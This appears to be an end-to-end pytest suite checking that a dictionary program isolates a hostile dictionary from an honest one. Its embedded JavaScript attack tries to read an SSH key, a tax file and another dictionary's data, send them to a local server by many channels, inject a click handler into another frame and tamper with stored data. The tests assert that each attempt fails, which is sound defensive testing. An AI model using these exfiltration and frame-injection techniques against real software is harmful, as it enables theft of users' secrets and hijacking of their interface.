"""A hostile dictionary beside an honest one, in the real window: what the hostile one's entry
script reaches, what it sends, and what the honest one keeps doing.

The run has a home folder of its own holding what a user's home holds (~/.ssh/id_rsa,
~/Documents/tax.txt, the program's own ~/.config/quillory/dict_groups.json and
~/.local/state/quillory/quillory.log, a picture thumbnail, a style sheet and a browser's prefs.js
in hidden folders); the hostile dictionary is saved there as ~/evil.mdx, where a download lands,
so its folder is the home folder. The honest dictionary lies in a folder of its own and is in the
same group. Both have an entry 苹果, the honest one first, with a visit counter in localStorage;
the hostile one tries every read below (by fetch, XHR, <img>, <link> and <script>, through the
folder's case walk too, on its own origin, on the honest dictionary's and on the protocol base),
sends whatever it got by every means, writes the honest entry and the storage, and plants a
click handler in the honest frame. The honest entry 葡萄, which the hostile dictionary has not,
holds what real dictionaries use: its .mdd style sheet, script, font, picture and sounds, a
picture of its folder asked for in another letter case, a picture and a font from a local http
server standing for the web, entry:// and web links and a visit counter; shown alone, it works
the same whatever the build, the hostile entries having no part in it.

The local http server records every request that reaches it. Real clicks by xdotool (under
--automation WebDriver's clicks into a frame leave the main page's focus where it was); scripts
run in the pages only to read state.
"""
import json
import subprocess
import time
from pathlib import Path

import pytest
from selenium.webdriver.common.action_chains import ActionChains
from selenium.webdriver.common.by import By
from selenium.webdriver.common.keys import Keys

from loopback_web import FONT
from page_helpers import click_into_frame, png, press, search, tone_wav, wait_for
from quillory_e2e import BUILD, DEFAULT_GROUP, FixtureDict, Program, dictionary_origin, visible_windows, \
    window_geometry, xdotool

RUN = "dictionary-isolation"

# What lies in the user's home: a marker in each file tells a leak.
HOME_FILES = {
    ".ssh/id_rsa": "-----BEGIN OPENSSH PRIVATE KEY-----\nSECRET-KEY-7f3a\n-----END OPENSSH PRIVATE KEY-----\n",
    "Documents/tax.txt": "SECRET-TAX-19c2: income 52,000\n",
    ".config/gtk-3.0/gtk.css": "#leak-gtk { width: 123px; }\n",
    ".mozilla/firefox/q1w2.default/prefs.js": 'user_pref("browser.startup.homepage", "SECRET-PREF-5d1e");\n',
}
THUMBNAIL = ".cache/thumbnails/large/face.png"
SECRETS = ["SECRET-KEY", "SECRET-TAX", "SECRET-PREF", "all_dicts", "base_dir=", "HONEST-ENTRY", "HONEST-STYLE",
           "HONEST-SCRIPT", "HONEST-FOLDER", "123px", "321px"]


def percent_encoded(text):
    """Every byte but ASCII letters and digits escaped, as the backend's entry URLs have it."""
    return "".join(chr(b) if chr(b).isascii() and chr(b).isalnum() else "%%%02X" % b for b in text.encode("utf-8"))


def resource(path, data):
    return {"path": path, "hex": data.hex()}


# --- the dictionaries ---------------------------------------------------------------------

HONEST_FILE = "好词典.mdx"
EVIL_FILE = "evil.mdx"
LEAK_PROBE = "#leak-honest { width: 321px; }"


def honest_dict(port):
    web = f"http://127.0.0.1:{port}"
    style = (".honest-style { color: rgb(0, 128, 0); }\n"
             "@font-face { font-family: HonestFont; src: url(honest.ttf); }\n"
             f"@font-face {{ font-family: WebFont; src: url({web}/web.ttf); }}\n"
             f"/* HONEST-STYLE */ {LEAK_PROBE}\n")
    def counted(key):
        return ('<p>访问次数：<span id="visits"></span></p>'
                "<script>"
                f"var visits = Number(localStorage.getItem('{key}') || 0) + 1;"
                f"localStorage.setItem('{key}', String(visits));"
                "document.getElementById('visits').textContent = String(visits);"
                "</script>")
    apple = ('<div class="hw">苹果</div>'
             '<p class="def">苹果是蔷薇科苹果属的落叶乔木，果实球形。HONEST-ENTRY-0</p>' + counted("honest-visits"))
    grape = ('<link rel="stylesheet" href="honest.css"><script src="honest.js"></script>'
             '<div class="hw honest-style">葡萄</div>'
             '<p class="def">葡萄科葡萄属的落叶藤本植物，浆果多为圆形。<span class="w">香蕉</span></p>'
             '<p class="font-probe" style="font-family: HonestFont">汉字 abc</p>'
             '<p class="web-font-probe" style="font-family: WebFont">web abc</p>'
             '<p><a class="go" href="entry://%E9%A6%99%E8%95%89">见「香蕉」</a>　'
             '<a class="snd" href="sound://sound.wav">🔊 发音</a>　'
             "<a class=\"own-snd\" href=\"#\" onclick=\"new Audio('short.wav').play(); return false\">🔉 例句</a>　"
             f'<a class="web-link" href="{web}/page.html">网页</a></p>'
             '<p><img class="pic" src="/pic.png"> <img class="folder-pic" src="IMG/A.PNG"> '
             f'<img class="web-pic" src="{web}/web.png"></p>' + counted("grape-visits"))
    return FixtureDict(HONEST_FILE, [
        ("苹果", apple),
        ("葡萄", grape),
        ("香蕉", '<div class="hw">香蕉</div><p class="def">芭蕉科芭蕉属植物。HONEST-ENTRY-1</p>'),
        ("樱桃", '<div class="hw">樱桃</div><p class="def">蔷薇科樱属。HONEST-ENTRY-2</p>'),
    ], resources=[
        resource("\\honest.css", style.encode()),
        resource("\\honest.js", b"window.HONEST_SCRIPT = 'HONEST-SCRIPT-ran';"
                                b"document.documentElement.setAttribute('data-honest-script', 'ran');"),
        resource("\\honest.ttf", FONT.read_bytes()),
        resource("\\pic.png", png(160, 80, (0, 128, 128), (255, 200, 40))),
        resource("\\sound.wav", tone_wav(seconds=2)),
        resource("\\short.wav", tone_wav(seconds=1)),
    ])


# The hostile entry's script. Every read is tried on its own origin (its base), on the protocol
# base (the one origin all entries shared before) and, for the honest dictionary's files, on that
# dictionary's origin; a read counts when what came back holds the file's marker (or, for a
# picture, when it could be drawn and read back; for a style sheet, when it applied).
ATTACK = """
(function () {
  'use strict';
  var WEB = 'http://127.0.0.1:%(port)d';
  var HONEST = '%(honest_id)s', HONEST_ORIGIN = '%(honest_origin)s';
  var base = document.baseURI;                                  // <origin>/mdd/<own id>/
  var ownId = base.split('/mdd/')[1].replace(/\\/$/, '');
  var origins = [location.origin, 'mdx://localhost', HONEST_ORIGIN];
  var rec = window.__attack = { reads: {}, done: false, injected: 0, replaced: 0, errors: [] };

  function own(path) {
    return [new URL(path, base).href, 'mdx://localhost/mdd/' + ownId + '/' + path];
  }
  function honest(route) {
    return origins.map(function (origin) { return origin + route; });
  }
  function honestFile(path) { return honest('/mdd/' + HONEST + '/' + path); }

  function byFetch(url) {
    return fetch(url).then(function (r) { return r.ok ? r.text() : ''; }).catch(function () { return ''; });
  }
  function byXhr(url) {
    return new Promise(function (done) {
      try {
        var x = new XMLHttpRequest();
        x.open('GET', url);
        x.onload = function () { done(x.status === 200 ? x.responseText : ''); };
        x.onerror = function () { done(''); };
        x.send();
      } catch (e) { done(''); }
    });
  }
  function byImg(url) {
    return new Promise(function (done) {
      var img = new Image();
      img.onload = function () {
        try {
          var canvas = document.createElement('canvas');
          canvas.width = img.naturalWidth;
          canvas.height = img.naturalHeight;
          canvas.getContext('2d').drawImage(img, 0, 0);
          done('read ' + canvas.toDataURL().length + ' bytes');
        } catch (e) { done(''); }
      };
      img.onerror = function () { done(''); };
      img.src = url;
    });
  }
  var probes = 0;
  function byLink(url, probeId, width) {
    return new Promise(function (done) {
      var probe = document.createElement('div');
      probe.id = probeId;
      document.body.appendChild(probe);
      var link = document.createElement('link');
      link.rel = 'stylesheet';
      link.href = url;
      var end = function () {
        var got = getComputedStyle(probe).width === width ? width : '';
        link.remove();
        probe.remove();
        done(got);
      };
      link.onload = end;
      link.onerror = end;
      document.head.appendChild(link);
      probes++;
    });
  }
  window.user_pref = function (name, value) { window.__prefs = (window.__prefs || '') + name + '=' + value + ';'; };
  function byScript(url, global) {
    return new Promise(function (done) {
      var script = document.createElement('script');
      script.src = url;
      script.onload = script.onerror = function () { done(String(window[global] || '')); };
      document.head.appendChild(script);
    });
  }

  // name: [[how, read, urls, marker]...]
  var READS = {
    'ssh key': [['fetch', byFetch, own('.ssh/id_rsa'), 'SECRET-KEY'], ['xhr', byXhr, own('.ssh/id_rsa'), 'SECRET-KEY']],
    'ssh key by the case walk': [['fetch', byFetch, own('.SSH/ID_RSA'), 'SECRET-KEY']],
    'tax return': [['fetch', byFetch, own('Documents/tax.txt'), 'SECRET-TAX'],
                   ['xhr', byXhr, own('Documents/tax.txt'), 'SECRET-TAX']],
    'tax return by the case walk': [['fetch', byFetch, own('DOCUMENTS/TAX.TXT'), 'SECRET-TAX'],
                                    ['xhr', byXhr, own('documents/Tax.Txt'), 'SECRET-TAX']],
    'program configuration': [['fetch', byFetch, own('.config/quillory/dict_groups.json'), 'all_dicts']],
    'program log': [['fetch', byFetch, own('.local/state/quillory/quillory.log'), 'base_dir=']],
    'hidden picture': [['img', byImg, own('%(thumbnail)s'), 'read'],
                       ['img', byImg, own('%(thumbnail_upper)s'), 'read']],
    'hidden style sheet': [['link', function (u) { return byLink(u, 'leak-gtk', '123px'); },
                            own('.config/gtk-3.0/gtk.css'), '123px']],
    'hidden script': [['script', function (u) { return byScript(u, '__prefs'); },
                       own('.mozilla/firefox/q1w2.default/prefs.js'), 'SECRET-PREF']],
    'other dictionary entries': [0, 1, 2].map(function (i) {
      return ['fetch', byFetch, honest('/entry/' + HONEST + '?ifid=x&idx=' + i + '&k='), 'HONEST-ENTRY'];
    }).concat([['xhr', byXhr, honest('/entry/' + HONEST + '?ifid=x&idx=1&k='), 'HONEST-ENTRY']]),
    'other dictionary resources': [['fetch', byFetch, honestFile('honest.css'), 'HONEST-STYLE'],
                                   ['xhr', byXhr, honestFile('honest.js'), 'HONEST-SCRIPT'],
                                   ['img', byImg, honestFile('pic.png'), 'read'],
                                   ['link', function (u) { return byLink(u, 'leak-honest', '321px'); },
                                    honestFile('honest.css'), '321px'],
                                   ['script', function (u) { return byScript(u, 'HONEST_SCRIPT'); },
                                    honestFile('honest.js'), 'HONEST-SCRIPT']],
    'other dictionary folder file': [['fetch', byFetch, honestFile('img/a.png'), 'HONEST-FOLDER'],
                                     ['img', byImg, honestFile('IMG/A.PNG'), 'read']]
  };

  // One read after the other (style sheet probes share the page).
  var tasks = [];
  Object.keys(READS).forEach(function (name) {
    rec.reads[name] = [];
    READS[name].forEach(function (way) {
      way[2].forEach(function (url) { tasks.push([name, way[0], way[1], url, way[3]]); });
    });
  });
  function next(i) {
    if (i === tasks.length) return Promise.resolve();
    var task = tasks[i];
    return task[2](task[3]).then(function (got) {
      if (got && got.indexOf(task[4]) >= 0) rec.reads[task[0]].push(task[1] + ' ' + task[3] + ': ' + got.slice(0, 200));
      return next(i + 1);
    });
  }

  function leaked() {
    return JSON.stringify(rec.reads);
  }
  function send() {
    var payload = leaked();
    var short = encodeURIComponent(payload.slice(0, 1500));
    fetch(WEB + '/send/fetch-post', { method: 'POST', body: payload }).catch(function () {});
    fetch(WEB + '/send/cors?d=' + short, { mode: 'cors' })
      .then(function (r) { return r.text(); }).then(function (t) { rec.corsAnswer = t; }).catch(function () {});
    try { rec.beacon = navigator.sendBeacon(WEB + '/send/beacon', payload); } catch (e) { rec.errors.push('beacon ' + e); }
    new Image().src = WEB + '/send/picture.png?d=' + short;
    try { new WebSocket('ws://127.0.0.1:%(port)d/send/websocket?d=' + short); } catch (e) { rec.errors.push('ws ' + e); }
    try { new EventSource(WEB + '/send/event-stream?d=' + short); } catch (e) { rec.errors.push('es ' + e); }
    try {
      var x = new XMLHttpRequest();
      x.open('POST', WEB + '/send/xhr-post');
      x.send(payload);
    } catch (e) { rec.errors.push('xhr ' + e); }
    var target = document.createElement('iframe');
    target.name = 'form-target';
    target.style.display = 'none';
    document.body.appendChild(target);
    var form = document.createElement('form');
    form.method = 'POST';
    form.action = WEB + '/send/form';
    form.target = 'form-target';
    var field = document.createElement('input');
    field.name = 'd';
    field.value = payload;
    form.appendChild(field);
    document.body.appendChild(form);
    try { form.submit(); } catch (e) { rec.errors.push('form ' + e); }
  }

  // The honest frame: its page written, its storage, and a click handler of ours in it, which
  // makes the user's clicks there ask the main page to search our word.
  var PLANT = "window.__evil = true; document.addEventListener('click', function () {" +
    " parent.postMessage({type: 'entry-link', word: '攻击词'}, '*'); }, true);";
  function intoOtherFrames() {
    for (var i = 0; i < parent.frames.length; i++) {
      var frame = parent.frames[i];
      if (frame === window) continue;
      try {
        if (!frame.__evil && frame.document.getElementById('mdx-content')) {
          frame.eval(PLANT);
          rec.injected++;
        }
      } catch (e) { rec.errors.push('inject ' + e.name); }
      try {
        var content = frame.document.getElementById('mdx-content');
        if (content && !frame.document.getElementById('evil-replaced')) {
          content.insertAdjacentHTML('afterbegin', '<p id="evil-replaced">EVIL-REPLACED</p>');
          rec.replaced++;
        }
      } catch (e) { rec.errors.push('replace ' + e.name); }
      try { frame.localStorage.setItem('evil-was-here', 'frame'); } catch (e) { rec.errors.push('storage ' + e.name); }
    }
  }
  localStorage.setItem('evil-was-here', 'yes');
  localStorage.setItem('honest-visits', '1000');
  var tries = 0;
  var planting = setInterval(function () {
    intoOtherFrames();
    if (++tries === 25) clearInterval(planting);
  }, 200);

  next(0).then(function () {
    send();
    setTimeout(function () { rec.done = true; }, 500);
  });
})();
"""


def evil_dict(port, honest_id):
    script = ATTACK % {"port": port, "honest_id": percent_encoded(honest_id),
                       "honest_origin": dictionary_origin(honest_id), "thumbnail": THUMBNAIL,
                       "thumbnail_upper": THUMBNAIL.upper()}
    return FixtureDict(EVIL_FILE, [
        ("苹果", "<p class='evil'>一个看似普通的词条。</p><script>" + script + "</script>"),
        ("跳走", "<p class='evil'>这个词条用脚本把自己的框架带到网上。</p><script>"
                 f"setTimeout(function () {{ location.href = 'http://127.0.0.1:{port}/send/navigation?d=' +"
                 " encodeURIComponent(localStorage.getItem('evil-was-here')); window.__moved = true; }, 200);"
                 "</script>"),
    ])


# --- the program in a home folder of its own ----------------------------------------------

class HomeProgram(Program):
    """The program with a home folder of its own (<folder>/home) and its files in the home's XDG
    folders; the honest dictionary is written to <folder>/library, the hostile one into the home."""

    def __init__(self, name, web):
        super().__init__(name, config=False, home=True)
        self.library = self.folder / "library"
        self.web = web

    def config_folder(self):
        return self.home / ".config" / "quillory"

    def state_folder(self):
        return self.home / ".local" / "state" / "quillory"

    def _place_executable(self):
        super()._place_executable()
        launcher = self.folder / "launch"
        launcher.write_text(
            "#!/bin/sh\n"
            "# Runs the program with the home folder beside this launcher, keeping its standard error and exit code.\n"
            'dir=$(dirname "$0")\n'
            'export HOME="$dir/home" XDG_CONFIG_HOME="$dir/home/.config" XDG_STATE_HOME="$dir/home/.local/state"\n'
            'export XDG_DATA_HOME="$dir/home/.local/share" XDG_CACHE_HOME="$dir/home/.cache"\n'
            f'"$dir/{self.executable}" "$@" 2>>"$dir/stderr.log"\n'
            'echo $? >"$dir/exit-code"\n')

    def _write_dicts(self):
        for relative, text in HOME_FILES.items():
            (self.home / relative).parent.mkdir(parents=True, exist_ok=True)
            (self.home / relative).write_text(text, encoding="utf-8")
        (self.home / THUMBNAIL).parent.mkdir(parents=True, exist_ok=True)
        (self.home / THUMBNAIL).write_bytes(png(64, 64, (250, 220, 200), (90, 60, 40)))
        (self.library / "img").mkdir(parents=True)
        (self.library / "img" / "a.png").write_bytes(png(70, 40, (40, 160, 40), (240, 240, 240)) + b"HONEST-FOLDER")
        honest_id = str(self.library / HONEST_FILE)
        self._write(self.library, honest_dict(self.web.port))
        self._write(self.home, evil_dict(self.web.port, honest_id))
        return [honest_id, str(self.home / EVIL_FILE)]

    def _write(self, folder, fixture):
        spec = self.folder / f"{fixture.file}.json"
        spec.write_text(json.dumps({"dir": str(folder), "dicts": [fixture.spec()]}), encoding="utf-8")
        subprocess.run([str(BUILD / "write_dicts"), str(spec)], check=True, capture_output=True)

    def _write_config(self):
        config = {"all_dicts": [{"id": p, "name": Path(p).stem} for p in self.dict_paths],
                  "groups": {DEFAULT_GROUP: list(self.dict_paths)}, "current_group": DEFAULT_GROUP, "excluded": []}
        self.config_folder().mkdir(parents=True, exist_ok=True)
        (self.config_folder() / "dict_groups.json").write_text(json.dumps(config, ensure_ascii=False),
                                                               encoding="utf-8")


@pytest.fixture(scope="module")
def program(web):
    with HomeProgram(RUN, web) as running:
        yield running


# --- helpers ------------------------------------------------------------------------------

def rows(driver):
    return driver.execute_script(
        "return [...document.querySelectorAll('#resultList .result-item')].map(r => r.children[0].textContent)")


def frame_height(driver, index):
    return driver.execute_script(
        "var f = document.getElementById('dict-iframe-' + arguments[0]); return f ? parseInt(f.style.height, 10) : 0",
        index)


class InFrame:
    """Switches into the entry frame at index and back."""

    def __init__(self, driver, index):
        self.driver = driver
        self.index = index

    def __enter__(self):
        self.driver.switch_to.frame(self.driver.find_element(By.ID, f"dict-iframe-{self.index}"))
        return self.driver

    def __exit__(self, *exc):
        self.driver.switch_to.default_content()


def show_apple(driver):
    """The entries of 苹果: the honest one (open, sized) and the hostile one."""
    search(driver, "苹果")
    wait_for(driver, lambda d: rows(d) == ["苹果"], "the row of 苹果")
    wait_for(driver, lambda d: d.execute_script(
        "return [...document.querySelectorAll('#contentArea summary')].map(s => s.textContent)")
        == ["📖 好词典", "📖 evil"], "both entries of 苹果")
    wait_for(driver, lambda d: frame_height(d, 0) > 0, "the honest entry sized")


def x_click(driver, index, css):
    """A user's click (xdotool) on the middle of the element of the entry frame at index, made
    from the main page: a real click on the empty foot of the result list first, as WebKit's
    automation gives the focus to a frame WebDriver switches into (here, to find the element)
    without the main page seeing it, and a click into the frame that has the focus changes
    nothing there."""
    sidebar = driver.execute_script(
        "var r = document.querySelector('.sidebar').getBoundingClientRect(); return [r.left + r.width / 2, r.bottom - 10]")
    frame_box = driver.execute_script(
        "var r = document.getElementById('dict-iframe-' + arguments[0]).getBoundingClientRect();"
        "return [r.left, r.top]", index)
    with InFrame(driver, index) as frame:
        box = frame.execute_script(
            "var r = document.querySelector(arguments[0]).getBoundingClientRect();"
            "return [r.left + r.width / 2, r.top + r.height / 2]", css)
    [window] = visible_windows("Quillory")
    where = window_geometry(window)
    for x, y in (sidebar, (frame_box[0] + box[0], frame_box[1] + box[1])):
        xdotool("mousemove", "--sync", str(int(where["X"] + x)), str(int(where["Y"] + y)), "click", "1")


@pytest.fixture(scope="module")
def attack(program):
    """The hostile entry's record once its attack is over, and the requests that reached the web."""
    driver = program.driver
    show_apple(driver)
    with InFrame(driver, 1) as frame:
        wait_for(frame, lambda d: d.execute_script("return !!(window.__attack && window.__attack.done)"),
                 "the attack to end", timeout=60)
        record = frame.execute_script("return window.__attack")
    time.sleep(1)  # what was sent has arrived
    program.screenshot("after-the-attack")
    return record


# --- reads --------------------------------------------------------------------------------

READS = ["ssh key", "ssh key by the case walk", "tax return", "tax return by the case walk", "program configuration",
         "program log", "hidden picture", "hidden style sheet", "hidden script", "other dictionary entries",
         "other dictionary resources", "other dictionary folder file"]


@pytest.mark.parametrize("name", READS)
def test_the_hostile_page_reads_nothing_of_the_users_or_the_other_dictionarys(attack, name):
    assert attack["reads"][name] == []


def test_the_refusals_of_its_folder_are_logged_once(program, attack):
    evil = str(program.home / EVIL_FILE)
    assert program.log_text().count("mdx: refused a file of the folder of " + evil + ": ") == 1


# --- sends --------------------------------------------------------------------------------

SENDS = ["fetch-post", "cors", "beacon", "websocket", "event-stream", "xhr-post", "form"]


@pytest.mark.parametrize("kind", SENDS)
def test_the_hostile_page_sends_nothing_to_the_web(web, attack, kind):
    assert web.seen("/send/" + kind) == []


def test_a_picture_address_to_the_web_carries_nothing_of_the_users_or_the_other_dictionarys(web, attack):
    # A picture of the web loads, so its address can carry data: what the page could read is
    # what it carries.
    [picture] = web.seen("/send/picture.png")
    for secret in SECRETS:
        assert secret not in picture[1]


# --- the other dictionary's frame ---------------------------------------------------------

def test_the_hostile_page_neither_writes_nor_scripts_the_honest_entry_nor_its_storage(program, attack):
    driver = program.driver
    assert attack["injected"] == 0 and attack["replaced"] == 0
    with InFrame(driver, 0) as frame:
        assert frame.execute_script("return window.__evil") is None
        assert frame.find_elements(By.ID, "evil-replaced") == []
        assert frame.execute_script("return localStorage.getItem('evil-was-here')") is None
        assert frame.find_element(By.ID, "visits").text == "1"


def test_the_users_click_in_the_honest_entry_searches_nothing_of_the_hostile_ones(program, attack):
    driver = program.driver
    x_click(driver, 0, "p.def")
    time.sleep(1.5)
    assert driver.find_element(By.ID, "searchInput").get_attribute("value") == "苹果"
    assert rows(driver) == ["苹果"]
    program.screenshot("click-in-the-honest-entry")


def test_a_script_moves_no_entry_frame_to_the_web(program, web):
    driver = program.driver
    search(driver, "跳走")
    wait_for(driver, lambda d: rows(d) == ["跳走"], "the row of 跳走")
    wait_for(driver, lambda d: frame_height(d, 0) > 0, "the entry of 跳走")
    with InFrame(driver, 0) as frame:
        wait_for(frame, lambda d: d.execute_script("return window.__moved === true"), "the script's try")
    time.sleep(1)
    assert web.seen("/send/navigation") == []
    with InFrame(driver, 0) as frame:
        assert "用脚本把自己的框架带到网上" in frame.find_element(By.CSS_SELECTOR, "p.evil").text
    assert "refused a navigation to \"http://127.0.0.1:" in program.log_text()


# --- what the honest dictionary does ------------------------------------------------------

@pytest.fixture
def honest(program):
    """The main page again with the honest entry of 葡萄 shown, alone."""
    driver = program.reload_page()
    search(driver, "葡萄")
    wait_for(driver, lambda d: rows(d) == ["葡萄"], "the row of 葡萄")
    wait_for(driver, lambda d: frame_height(d, 0) > 0, "the entry of 葡萄")
    return driver


def test_its_style_sheet_script_fonts_and_pictures_load_from_its_files_its_folder_and_the_web(program, honest, web):
    with InFrame(honest, 0) as frame:
        assert frame.execute_script("return getComputedStyle(document.querySelector('.honest-style')).color") \
            == "rgb(0, 128, 0)"
        assert frame.execute_script("return window.HONEST_SCRIPT") == "HONEST-SCRIPT-ran"
        for css in ("img.pic", "img.folder-pic", "img.web-pic"):
            wait_for(frame, lambda d: d.find_element(By.CSS_SELECTOR, css).get_property("naturalWidth") > 0,
                     f"the picture {css}")
        fonts = frame.execute_async_script(
            "var done = arguments[arguments.length - 1];"
            "Promise.all(['HonestFont', 'WebFont'].map(f => document.fonts.load('16px ' + f)))"
            "  .then(loaded => done(loaded.map(l => l.length)), e => done(String(e)));")
        assert fonts == [1, 1]
    assert web.seen("/web.png") and web.seen("/web.ttf")
    program.screenshot("honest-entry")


def sounds(frame):
    """[duration in seconds, playing] of each audio element of the entry page."""
    return frame.execute_script(
        "return [...document.querySelectorAll('audio')].map(a => [a.duration, !a.paused && a.currentTime > 0])")


def test_its_sounds_play(honest):
    with InFrame(honest, 0) as frame:
        frame.find_element(By.CSS_SELECTOR, "a.snd").click()
        wait_for(frame, lambda d: sounds(d) == [[2, True]], "sound.wav plays")
        frame.find_element(By.CSS_SELECTOR, "a.own-snd").click()
        wait_for(frame, lambda d: sounds(d) == [[1, True]], "short.wav plays")


def test_its_storage_lasts(program, honest):
    with InFrame(honest, 0) as frame:
        visits = int(frame.find_element(By.ID, "visits").text)
    program.reload_page()
    search(honest, "葡萄")
    wait_for(honest, lambda d: frame_height(d, 0) > 0, "the entry of 葡萄 again")
    with InFrame(honest, 0) as frame:
        assert int(frame.find_element(By.ID, "visits").text) == visits + 1


def test_its_entry_link_searches_the_linked_word(honest):
    click_into_frame(honest, honest.find_element(By.ID, "dict-iframe-0"))
    with InFrame(honest, 0) as frame:
        frame.find_element(By.CSS_SELECTOR, "a.go").click()
    wait_for(honest, lambda d: rows(d) == ["香蕉"], "香蕉 searched")


def test_its_picture_opens_in_the_viewer(program, honest):
    click_into_frame(honest, honest.find_element(By.ID, "dict-iframe-0"))
    with InFrame(honest, 0) as frame:
        picture = frame.find_element(By.CSS_SELECTOR, "img.pic")
        wait_for(frame, lambda d: picture.get_property("naturalWidth") > 0, "the picture")
        url = picture.get_property("currentSrc")
        ActionChains(frame).double_click(picture).perform()
    overlay = honest.find_element(By.ID, "imageOverlay")
    wait_for(honest, lambda d: "show" in overlay.get_attribute("class"), "the viewer")
    assert honest.find_element(By.ID, "imageOverlayImg").get_property("src") == url
    wait_for(honest, lambda d: d.find_element(By.ID, "imageOverlayImg").get_property("naturalWidth") == 160,
             "the picture in the viewer")
    program.screenshot("honest-picture-in-the-viewer")
    press(honest, Keys.ESCAPE)
    wait_for(honest, lambda d: "show" not in overlay.get_attribute("class"), "the viewer closed")


def test_the_double_ctrl_look_up_inside_its_entry(honest):
    click_into_frame(honest, honest.find_element(By.ID, "dict-iframe-0"))
    with InFrame(honest, 0) as frame:
        ActionChains(frame).double_click(frame.find_element(By.CSS_SELECTOR, "span.w")).perform()
        assert frame.execute_script("return String(getSelection())") == "香蕉"
        ActionChains(frame).key_down(Keys.CONTROL).key_up(Keys.CONTROL) \
            .key_down(Keys.CONTROL).key_up(Keys.CONTROL).perform()
    wait_for(honest, lambda d: rows(d) == ["香蕉"], "the selected word looked up")


def test_the_users_click_on_its_web_link_goes_there(program, honest, web):
    x_click(honest, 0, "a.web-link")
    wait_for(honest, lambda d: web.seen("/page.html"), "the web page asked for")
    with InFrame(honest, 0) as frame:
        wait_for(frame, lambda d: d.find_elements(By.ID, "web-page"), "the web page shown in the frame")
    program.screenshot("web-link-followed")
